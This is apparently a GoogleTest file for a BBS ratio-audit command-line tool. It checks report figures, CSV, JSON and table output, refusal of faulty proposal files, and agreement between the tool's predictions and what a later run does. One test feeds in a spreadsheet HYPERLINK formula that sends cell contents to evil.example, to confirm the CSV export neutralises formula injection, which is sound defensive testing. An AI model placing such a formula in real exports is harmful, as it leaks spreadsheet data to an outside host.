// `tolvane audit` end to end, on BBS directories made with `tolvane init`:
// what it reports, that it changes nothing, how it refuses a faulty
// proposal, and that what it predicts for each caller is what `tolvane run`
// then does to that caller.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <stdlib.h>
#include <sys/ioctl.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <random>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "cli_support.h"
#include "json_text.h"

namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using namespace tolvane::testing;

class AuditTest : public InitialisedBbsTest {
protected:
    AuditTest() : InitialisedBbsTest("tolvane-audit") {}

    fs::path Db() const { return bbs_ / "bbs.db"; }
    fs::path Ini() const { return bbs_ / "pex" / "TOLVANE.INI"; }

    ProgramResult Audit(std::vector<std::string> extra = {}) {
        std::vector<std::string> args = {"audit", bbs_.string()};
        args.insert(args.end(), extra.begin(), extra.end());
        return RunTolvane(args);
    }

    // The JSON Lines report, by caller name.
    std::map<std::string, json> AuditJson(std::vector<std::string> extra = {}) {
        extra.insert(extra.end(), {"--format", "json"});
        const ProgramResult audit = Audit(extra);
        EXPECT_EQ(audit.status, 0) << audit.err;
        std::map<std::string, json> rows;
        for (const std::string& line : Lines(audit.out)) {
            const json row = ParseJson(line);
            rows[row["name"].get<std::string>()] = row;
        }
        return rows;
    }

    fs::path Write(const std::string& name, const std::string& text) {
        const fs::path path = base_ / name;
        WriteBytes(path, text);
        return path;
    }

    void AddCaller(const std::string& name, int level, std::int64_t downloads, std::int64_t kbDown,
                   std::int64_t uploads, std::int64_t kbUp, int minutes = 30) {
        Sql(Db(), "INSERT INTO users VALUES('" + name + "', " + std::to_string(level) + ", " +
                      std::to_string(downloads) + ", " + std::to_string(kbDown) + ", " + std::to_string(uploads) +
                      ", " + std::to_string(kbUp) + ", " + std::to_string(minutes) + ")");
    }

};

// Every file under `dir` with its bytes, and every folder.
std::map<std::string, std::string> Snapshot(const fs::path& dir) {
    std::map<std::string, std::string> files;
    for (const auto& entry : fs::recursive_directory_iterator(dir))
        files[entry.path().string()] = entry.is_regular_file() ? ReadBytes(entry.path()) : "<folder>";
    return files;
}

std::vector<std::string> NamesOf(const std::map<std::string, json>& rows) {
    std::vector<std::string> names;
    for (const auto& [name, row] : rows) names.push_back(name);
    return names;
}

TEST_F(AuditTest, TellsEachSampleCallersStandingAndNextRun) {
    const auto rows = AuditJson();
    ASSERT_EQ(rows.size(), 6u);
    const json& sam = rows.at("Sam Sample");
    EXPECT_EQ(sam["level"], 20);
    EXPECT_EQ(sam["tier"], 1);
    EXPECT_EQ(sam["kb_left"], nullptr);
    EXPECT_EQ(sam["kb_over"], 400);
    EXPECT_EQ(sam["kb_to_upload"], 81) << "80 Kbytes more would leave him at the limit, which counts as over";
    EXPECT_EQ(sam["files_over"], 10);
    EXPECT_EQ(sam["files_to_upload"], 2);
    EXPECT_EQ(sam["outcome"], "lower");
    EXPECT_EQ(sam["new_level"], 19);
    EXPECT_EQ(sam["minutes_change"], 17);
    EXPECT_EQ(sam["message"], "You exceeded your Ratio");
    EXPECT_EQ(rows.at("Ann Upload")["outcome"], "raise");
    EXPECT_EQ(rows.at("Ann Upload")["kb_left"], 600);
    EXPECT_EQ(rows.at("Ben Files")["minutes_change"], nullptr);
    EXPECT_EQ(rows.at("Dot Steady")["outcome"], "keep");
    EXPECT_EQ(rows.at("Sid Sysop")["outcome"], "no_ratio");
    EXPECT_EQ(rows.at("Sid Sysop")["reason"], "ratio_0");
    EXPECT_EQ(rows.at("Sid Sysop")["tier"], nullptr);

    const ProgramResult table = Audit();
    ASSERT_EQ(table.status, 0) << table.err;
    const std::vector<std::string> lines = Lines(table.out);
    ASSERT_EQ(lines.size(), 8u) << table.out;
    EXPECT_TRUE(lines[0].starts_with("Name ")) << lines[0];
    EXPECT_NE(lines[1].find("400 over"), std::string::npos) << lines[1];
    EXPECT_NE(lines[1].find("lowered to 19, minutes +17"), std::string::npos) << lines[1];
    // Aligned: every figure column ends where its header ends.
    for (std::size_t row = 1; row <= 6; ++row)
        EXPECT_EQ(lines[row].find("  ", lines[0].find("Level") + 5), lines[0].find("Level") + 5) << lines[row];
    EXPECT_EQ(lines[7],
              "summary: 6 callers: 1 raised, 3 lowered, 1 kept, 0 without a ratio (no limits row), "
              "1 without a ratio (ratio 0)");
    EXPECT_EQ(table.out.find('\x1b'), std::string::npos) << "colour on a stdout that is no terminal";
    EXPECT_EQ(table.err, "");
}

// What is to upload gets the caller within the ratio again: uploads of one
// less leave the ratio exceeded. Level 20: ratio factor 5, 100 Kbytes free,
// FILERATIO 5.
TEST_F(AuditTest, WhatIsToUploadIsWhatGetsTheCallerWithinTheRatioRoundedUp) {
    const struct {
        const char* name;
        std::int64_t downloads, kbDown, uploads, kbUp;
        const char* figure;  // "kb_to_upload" or "files_to_upload"
        int expected;
        bool least;  // no smaller upload would do (in tens of Kbytes, a whole ten suffices)
    } cases[] = {
        {"Two Over", 22, 0, 4, 0, "files_to_upload", 1, true},
        {"Five Over", 25, 0, 4, 0, "files_to_upload", 1, true},
        {"Six Over", 26, 0, 4, 0, "files_to_upload", 2, true},
        {"Kb Exact", 0, 1500, 0, 200, "kb_to_upload", 81, true},
        {"Kb Odd", 0, 1501, 0, 200, "kb_to_upload", 81, true},
        {"Kb Tens", 0, 8000, 0, 1505, "kb_to_upload", 90, false},
        {"Kb Into Tens", 0, 10100, 0, 900, "kb_to_upload", 1110, true},
    };
    for (const auto& c : cases) AddCaller(c.name, 20, c.downloads, c.kbDown, c.uploads, c.kbUp);
    const auto rows = AuditJson();
    for (const auto& c : cases) {
        const json& row = rows.at(c.name);
        EXPECT_EQ(row[c.figure], c.expected) << c.name;
        const bool files = std::string(c.figure) == "files_to_upload";
        for (const int more : {c.expected, c.expected - 1}) {
            if (more < c.expected && !c.least) continue;
            const std::string name = std::string(c.name) + " +" + std::to_string(more);
            AddCaller(name, 20, c.downloads, c.kbDown, c.uploads + (files ? more : 0), c.kbUp + (files ? 0 : more));
        }
    }
    const auto after = AuditJson();
    for (const auto& c : cases) {
        const bool files = std::string(c.figure) == "files_to_upload";
        const char* left = files ? "files_left" : "kb_left";
        EXPECT_NE(after.at(std::string(c.name) + " +" + std::to_string(c.expected))[left], nullptr) << c.name;
        if (c.least) {
            EXPECT_EQ(after.at(std::string(c.name) + " +" + std::to_string(c.expected - 1))[left], nullptr) << c.name;
        }
    }
    const ProgramResult table = Audit();
    const std::vector<std::string> lines = Lines(table.out);
    const auto two = std::find_if(lines.begin(), lines.end(), [](const std::string& l) { return l.starts_with("Two Over "); });
    ASSERT_NE(two, lines.end()) << table.out;
    const std::size_t toUpload = lines[0].find("Files to upload") + std::string("Files to upload").size();
    EXPECT_EQ(two->substr(toUpload - 3, 3), "  1") << lines[0] << "\n" << *two;
}

TEST_F(AuditTest, WritesCsvAsRfc4180AndTextsAsUtf8) {
    AddCaller("Smith, \"Jo\"", 10, 0, 0, 0, 0);
    AddCaller("\xC3\x85sa \xC3\x96" "berg", 77, 0, 0, 0, 0);
    Sql(Db(), "INSERT INTO users VALUES('Broken Row', 10, 0, -1, 0, 0, 0)");
    const std::string longName(600, 'x');  // longer than a row's figures and texts together
    AddCaller(longName, 20, 0, 0, 0, 0);

    const ProgramResult csv = Audit({"--format", "csv"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    EXPECT_NE(csv.out.find("name,level,tier,tens_mode,kb_left,kb_over,kb_to_upload,files_left,files_over,"
                           "files_to_upload,outcome,new_level,minutes_change,reason\r\n"),
              std::string::npos);
    EXPECT_NE(csv.out.find("\r\nSam Sample,20,1,0,,400,81,,10,2,lower,19,17,\r\n"), std::string::npos) << csv.out;
    EXPECT_NE(csv.out.find("\r\n\"Smith, \"\"Jo\"\"\",10,1,0,50,,,0,,,keep,,,\r\n"), std::string::npos) << csv.out;
    EXPECT_NE(csv.out.find("\r\n\xC3\x85sa \xC3\x96" "berg,77,,,,,,,,,no_ratio,,,no_limits_row\r\n"), std::string::npos)
        << csv.out;
    EXPECT_NE(csv.out.find("\r\nBroken Row,10,,,,,,,,,refused,,,"
                           "\"users row \"\"Broken Row\"\": kb_downloaded is -1, outside 0..4294967295\"\r\n"),
              std::string::npos)
        << csv.out;
    EXPECT_NE(csv.out.find("\r\n" + longName + ",,,,,,,,,,refused,,,\"users row \"\"" + longName +
                           "\"\": the name takes 600 bytes, more than the 91 of the user record\"\r\n"),
              std::string::npos);
    EXPECT_EQ(std::count(csv.out.begin(), csv.out.end(), '\n'), 11);
    EXPECT_NE(csv.err.find("summary: 10 callers:"), std::string::npos) << csv.err;
    EXPECT_NE(csv.err.find("2 that cannot run"), std::string::npos) << csv.err;

    const auto rows = AuditJson();
    EXPECT_EQ(rows.at("\xC3\x85sa \xC3\x96" "berg")["reason"], "no_limits_row");
    EXPECT_EQ(rows.at("Smith, \"Jo\"")["outcome"], "keep");
    EXPECT_EQ(rows.at("Broken Row")["outcome"], "refused");
}

TEST_F(AuditTest, WritesANameThatLooksLikeAFormulaAsText) {
    AddCaller("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")", 10, 0, 0, 0, 0);
    AddCaller("@SUM(1+1)", 10, 0, 0, 0, 0);
    AddCaller("-1+2", 10, 0, 0, 0, 0);
    const ProgramResult csv = Audit({"--format", "csv"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    for (const std::string row : {
             "\r\n\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\",10,1,0,50,,,0,,,keep,,,\r\n",
             "\r\n'@SUM(1+1),10,1,0,50,,,0,,,keep,,,\r\n",
             "\r\n'-1+2,10,1,0,50,,,0,,,keep,,,\r\n",
             // Figures are as they were.
             "\r\nSam Sample,20,1,0,,400,81,,10,2,lower,19,17,\r\n",
         })
        EXPECT_NE(csv.out.find(row), std::string::npos) << row << "\n" << csv.out;
    // The other formats hold the name as it is.
    EXPECT_EQ(AuditJson().count("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")"), 1u);
}

TEST_F(AuditTest, ShowsAProposalBesideTodayAndCountsWhatItChanges) {
    // Tier 1 moves from 20 to 10: Sam (20) is no longer lowered, Ann (19) no
    // longer raised, and Dot (10) now sits at a tier.
    std::string proposal = ReadBytes(Ini());
    proposal.replace(proposal.find("SECURITY1 = 20"), 14, "SECURITY1 = 10");
    const fs::path ini = Write("proposal.ini", proposal);

    const auto rows = AuditJson({"--ini", ini.string()});
    EXPECT_EQ(rows.at("Sam Sample")["outcome"], "keep");
    EXPECT_EQ(rows.at("Sam Sample")["today"]["outcome"], "lower");
    EXPECT_EQ(rows.at("Sam Sample")["changed"], true);
    EXPECT_EQ(rows.at("Ann Upload")["today"]["outcome"], "raise");
    EXPECT_EQ(rows.at("Ann Upload")["changed"], true);
    EXPECT_EQ(rows.at("Ben Files")["changed"], false);

    const ProgramResult csv = Audit({"--ini", ini.string(), "--format", "csv", "--only", "changes"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    EXPECT_NE(csv.out.find(",today_outcome,today_new_level,today_minutes_change,today_reason,changed\r\n"),
              std::string::npos);
    EXPECT_EQ(Lines(csv.out).size(), 3u) << csv.out;  // the header, Ben and Cleo
    EXPECT_NE(csv.err.find("summary: the proposal changes the outcome of 2 callers"), std::string::npos) << csv.err;
    EXPECT_NE(csv.err.find("summary: 2 listed"), std::string::npos) << csv.err;

    // A limits table without level 100's row: Sid keeps no ratio for another reason.
    const fs::path limits = Write("limits.csv",
                                  "level,time_limit,free_download_kb,ratio_percent,position\r\n"
                                  "20,50,100,20,3\r\n19,40,100,20,2\r\n\"10\",30,50,10,1\r\n");
    const auto limited = AuditJson({"--limits", limits.string()});
    EXPECT_EQ(limited.at("Sid Sysop")["reason"], "no_limits_row");
    EXPECT_EQ(limited.at("Sid Sysop")["today"]["reason"], "ratio_0");
    EXPECT_EQ(limited.at("Sam Sample")["outcome"], "lower");
    EXPECT_EQ(limited.at("Sam Sample")["minutes_change"], nullptr) << "row 20 is now the last";
    EXPECT_EQ(limited.at("Sam Sample")["changed"], true);
    EXPECT_EQ(limited.at("Dot Steady")["changed"], false);
}

TEST_F(AuditTest, ListsOnlyTheCallersNearALimit) {
    // Level 10: 50 free Kbytes, 10 percent (factor 10), file ratio 5; no tier.
    AddCaller("Near Kbytes", 10, 0, 145, 10, 10);   // 5 of 100 Kbytes left, 50 of 50 files
    AddCaller("Near Files", 10, 46, 50, 10, 100);   // 1000 of 1000 Kbytes, 4 of 50 files
    AddCaller("Far Away", 10, 10, 50, 10, 100);     // 1000 of 1000, 40 of 50
    EXPECT_EQ(NamesOf(AuditJson({"--only", "at-risk"})), (std::vector<std::string>{"Near Files", "Near Kbytes"}));
    EXPECT_EQ(NamesOf(AuditJson({"--only", "at-risk", "--near", "5"})), std::vector<std::string>{"Near Kbytes"});
    EXPECT_EQ(NamesOf(AuditJson({"--only", "changes"})),
              (std::vector<std::string>{"Ann Upload", "Ben Files", "Cleo Kbytes", "Sam Sample"}));
}

TEST_F(AuditTest, WritesNothingInTheBbsDirectory) {
    std::string proposal = ReadBytes(Ini());
    proposal.replace(proposal.find("SECURITY2 = 30"), 14, "SECURITY2 = 31");
    const fs::path ini = Write("proposal.ini", proposal);
    const fs::path limits = Write("limits.csv", "level,time_limit,free_download_kb,ratio_percent\n20,60,100,20\n");
    const auto before = Snapshot(bbs_);
    for (const std::vector<std::string>& options : std::vector<std::vector<std::string>>{
             {}, {"--format", "csv"}, {"--format", "json", "--ini", ini.string(), "--limits", limits.string()},
             {"--output", (base_ / "report.txt").string()}}) {
        const ProgramResult audit = Audit(options);
        ASSERT_EQ(audit.status, 0) << audit.err;
    }
    EXPECT_EQ(Snapshot(bbs_), before);
    EXPECT_NE(ReadBytes(base_ / "report.txt").find("Sam Sample"), std::string::npos);
}

TEST_F(AuditTest, RefusesAFaultyProposalWithItsFileAndLine) {
    const struct {
        const char* file;
        const char* text;
        const char* option;
        const char* reason;  // after "FILE:"
    } cases[] = {
        {"p.ini", "; tiers\nSECURITY1=20\nSECURITY2=twenty\n", "--ini", "3: SECURITY2 is \"twenty\", not a whole number"},
        {"p.ini", "SECURITY1=20\nSECURTY2=30\n", "--ini", "2: unknown key \"SECURTY2\""},
        {"p.ini", "SECURITY1 20\n", "--ini", "1: \"SECURITY1 20\" is not KEY=VALUE"},
        {"p.ini", "FILERATIO1=70000\n", "--ini", "1: FILERATIO1 is 70000, outside 0..65535"},
        {"p.ini", "SECURITY1=020000\n", "--ini", "1: SECURITY1 is \"020000\"; a run reads only its first 5 characters"},
        {"p.ini", "MSGAREA=1\n[x]\nmsgarea=2\n", "--ini", "3: MSGAREA is set again; line 1 sets it"},
        {"l.csv", "level,time_limit,free_download_kb\n20,50,100\n", "--limits", "1: no column ratio_percent"},
        {"l.csv", "level,time_limit,free_download_kb,ratio_percent,speed\n", "--limits", "1: unknown column \"speed\""},
        {"l.csv", "level,time_limit,free_download_kb,ratio_percent\n20,50,100,20\n\"x\",50,100,20\n", "--limits",
         "3: level is \"x\", not an integer"},
        {"l.csv", "level,time_limit,free_download_kb,ratio_percent\n20,50,100\n", "--limits",
         "2: 3 fields where the header names 4"},
        {"l.csv", "level,time_limit,free_download_kb,ratio_percent\n20,50,100,256\n", "--limits",
         "2: ratio_percent is 256, outside 0..255"},
        {"l.csv", "position,level,time_limit,free_download_kb,ratio_percent\n1,20,50,100,20\n1,19,50,100,20\n",
         "--limits", "3: position 1 is given again (first on line 2)"},
        {"l.csv", "", "--limits", "1: no header line naming the columns"},
    };
    const auto before = Snapshot(bbs_);
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        const fs::path path = Write(c.file, c.text);
        const ProgramResult audit = Audit({c.option, path.string()});
        EXPECT_EQ(audit.status, 1);
        EXPECT_EQ(audit.out, "");
        ASSERT_EQ(Lines(audit.err).size(), 1u) << audit.err;
        EXPECT_TRUE(audit.err.starts_with("tolvane: " + path.string() + ":" + c.reason)) << audit.err;
    }
    const ProgramResult missing = Audit({"--ini", (base_ / "none.ini").string()});
    EXPECT_EQ(missing.status, 1);
    EXPECT_EQ(missing.err, "tolvane: cannot read " + (base_ / "none.ini").string() + "\n");
    EXPECT_EQ(Snapshot(bbs_), before);
}

TEST_F(AuditTest, NamesAModuleThatCannotPreview) {
    const ProgramResult audit = Audit({"--module", TOLVANE_TEST_REFUSING_MODULE});
    EXPECT_EQ(audit.status, 1);
    EXPECT_EQ(audit.err, "tolvane: the module " TOLVANE_TEST_REFUSING_MODULE
                         " cannot preview a run: it has no entry point tolvane_preview\n");
    EXPECT_EQ(audit.out, "");
    const ProgramResult badOption = Audit({"--only", "some"});
    EXPECT_EQ(badOption.status, 2);
}

// A module without the previews under settings read once is asked through
// tolvane_preview for every caller, and reports the same.
TEST_F(AuditTest, ReportsTheSameThroughAModuleThatPreviewsOnlyCallerByCaller) {
    std::string proposal = ReadBytes(Ini());
    proposal.replace(proposal.find("SECURITY1 = 20"), 14, "SECURITY1 = 10");
    const fs::path ini = Write("proposal.ini", proposal);
    for (const std::vector<std::string>& options :
         {std::vector<std::string>{"--format", "csv"}, std::vector<std::string>{"--ini", ini.string()}}) {
        SCOPED_TRACE(options.back());
        std::vector<std::string> older = options;
        older.insert(older.end(), {"--module", TOLVANE_TEST_PREVIEW_ONLY_MODULE});
        const ProgramResult expected = Audit(options);
        const ProgramResult got = Audit(older);
        ASSERT_EQ(got.status, 0) << got.err;
        EXPECT_EQ(got.out, expected.out);
        EXPECT_EQ(got.err, expected.err);
    }
    fs::remove(Ini());
    const ProgramResult withoutIni = Audit({"--module", TOLVANE_TEST_PREVIEW_ONLY_MODULE});
    EXPECT_EQ(withoutIni.status, 0) << withoutIni.err;
    EXPECT_EQ(withoutIni.out, Audit().out);
    EXPECT_NE(withoutIni.out.find("no TOLVANE.INI: the run ends"), std::string::npos);
}

// What a run did to one caller, read back from bbs.db.
struct CallerState {
    std::int64_t level = 0;
    std::int64_t minutes = 0;
    std::int64_t messages = 0;
    std::string lastSubject;
};

CallerState StateOf(const fs::path& db, const std::string& name) {
    CallerState state;
    state.level = SqlInteger(db, "SELECT security_level FROM users WHERE name = '" + name + "'");
    state.minutes = SqlInteger(db, "SELECT minutes_left FROM users WHERE name = '" + name + "'");
    state.messages = SqlInteger(db, "SELECT count(*) FROM messages WHERE recipient = '" + name + "'");
    if (state.messages > 0)
        state.lastSubject = SqlText(db, "SELECT subject FROM messages WHERE recipient = '" + name + "' ORDER BY id DESC");
    return state;
}

struct Policy {
    const char* label;
    std::optional<std::string> ini;  // nullopt: no TOLVANE.INI
    std::string limits;              // rows of (position, level, time_limit, free_download_kb, ratio_percent)
    int callers;
};

TEST_F(AuditTest, PredictsWhatEachRunThenDoes) {
    const Policy policies[] = {
        {"four tiers; TensMode, saturation, factor 0, the last row, a level without a row",
         "SECURITY1=20\nSECURITY2=30\nSECURITY3=40\nSECURITY4=50\nFILERATIO1=5\nFILERATIO2=3\n"
         "FILERATIO3=0\nFILERATIO4=65535\nMSGAREA=2\nTEARLINE=audit\n",
         "(1,19,45,100,20),(2,20,60,100,20),(3,29,30,50,30),(4,30,32767,0,101),(5,39,-5,65535,1),"
         "(6,40,20,10,255),(7,49,90,0,50),(8,100,240,0,0),(9,50,60,100,20)",
         110},
        {"overlapping tiers and tiers below 1",
         "SECURITY1=20\nSECURITY2=21\nSECURITY3=0\nSECURITY4=-4\nFILERATIO1=2\nFILERATIO2=1\n",
         "(1,20,60,100,20),(2,21,10,0,34),(3,19,0,1000,0),(4,0,5,5,5),(5,65535,30,30,30)", 110},
        {"no TOLVANE.INI", std::nullopt, "(1,19,45,100,20),(2,20,60,100,20)", 30},
    };
    const std::vector<int> levels = {0, 18, 19, 20, 21, 29, 30, 39, 40, 49, 50, 77, 100, 65535};
    const std::vector<std::int64_t> counters = {0, 1, 4, 9, 10, 99, 100, 999, 1000, 1001, 1505, 3000,
                                                65535, 4294967295};
    const std::vector<int> minutes = {-32768, -5, 0, 10, 30, 45, 60, 100, 32767};
    std::mt19937 random(11);
    auto pick = [&](const auto& from) { return from[random() % from.size()]; };

    for (const Policy& policy : policies) {
        SCOPED_TRACE(policy.label);
        Sql(Db(), "DELETE FROM users; DELETE FROM limits; DELETE FROM messages");
        Sql(Db(), "INSERT INTO limits VALUES " + policy.limits);
        if (policy.ini) WriteBytes(Ini(), *policy.ini);
        else fs::remove(Ini());
        for (int i = 0; i < policy.callers; ++i)
            AddCaller("Caller " + std::to_string(i), pick(levels), pick(counters), pick(counters), pick(counters),
                      pick(counters), pick(minutes));

        const auto predicted = AuditJson();
        ASSERT_EQ(predicted.size(), static_cast<std::size_t>(policy.callers));
        for (const auto& [name, row] : predicted) {
            SCOPED_TRACE(name + ": " + row.dump());
            const CallerState before = StateOf(Db(), name);
            const ProgramResult run = RunTolvane({"run", bbs_.string(), "--user", name, "--screen", "plain"});
            ASSERT_EQ(run.status, policy.ini ? 0 : 3) << run.err;
            const CallerState after = StateOf(Db(), name);

            const std::string outcome = row["outcome"];
            const bool changes = outcome == "raise" || outcome == "lower";
            EXPECT_EQ(after.level, changes ? row["new_level"].get<std::int64_t>() : before.level);
            const std::int64_t change = row["minutes_change"].is_null() ? 0 : row["minutes_change"].get<std::int64_t>();
            EXPECT_EQ(after.minutes, std::clamp<std::int64_t>(before.minutes + change, -32768, 32767));
            EXPECT_EQ(after.messages, before.messages + (row["message"].is_null() ? 0 : 1));
            if (!row["message"].is_null()) {
                EXPECT_EQ(after.lastSubject, row["message"].get<std::string>());
            }
            const bool endsEarly = outcome == "no_ratio" || outcome == "no_settings";
            EXPECT_EQ(run.err.find("ended the run early") != std::string::npos, endsEarly) << run.err;
        }
    }
}

// A save by a node while an audit whose stdout nobody reads is still
// running: the audit has read bbs.db by the time its report shows, so the
// save does not wait for the reader of the report.
TEST_F(AuditTest, KeepsNoLockWhileItsReportWaitsForAReader) {
    Sql(Db(), "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 5000) "
              "INSERT INTO users SELECT printf('Filler %05d', i), 10, 0, 0, 0, 0, 0 FROM n");
    int pipeEnds[2];
    ASSERT_EQ(::pipe2(pipeEnds, O_CLOEXEC), 0);
    std::string program = TolvaneProgram(), command = "audit", dir = bbs_.string();
    char* const argv[] = {program.data(), command.data(), dir.data(), nullptr};
    const int null = ::open("/dev/null", O_RDWR | O_CLOEXEC);
    const pid_t audit = ::fork();
    if (audit == 0) {
        if (::dup2(null, 0) < 0 || ::dup2(pipeEnds[1], 1) < 0 || ::dup2(null, 2) < 0) ::_exit(125);
        ::execve(argv[0], argv, environ);
        ::_exit(127);
    }
    ::close(null);
    ::close(pipeEnds[1]);
    // Wait until the report fills the pipe that nobody reads.
    EXPECT_TRUE(WaitUntil(
        [&] {
            int waiting = 0;
            return ::ioctl(pipeEnds[0], FIONREAD, &waiting) == 0 && waiting >= 4096;
        },
        "the audit writes its report"));

    const ProgramResult run = RunTolvane({"run", bbs_.string(), "--user", "Sam Sample", "--screen", "plain"});
    EXPECT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(SqlInteger(Db(), "SELECT security_level FROM users WHERE name = 'Sam Sample'"), 19);

    char block[4096];
    std::size_t report = 0;
    for (ssize_t got; (got = ::read(pipeEnds[0], block, sizeof block)) > 0;) report += static_cast<std::size_t>(got);
    ::close(pipeEnds[0]);
    int status = 0;
    ASSERT_EQ(::waitpid(audit, &status, 0), audit);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    EXPECT_GT(report, 5000u * 80u);
}


}  // namespace
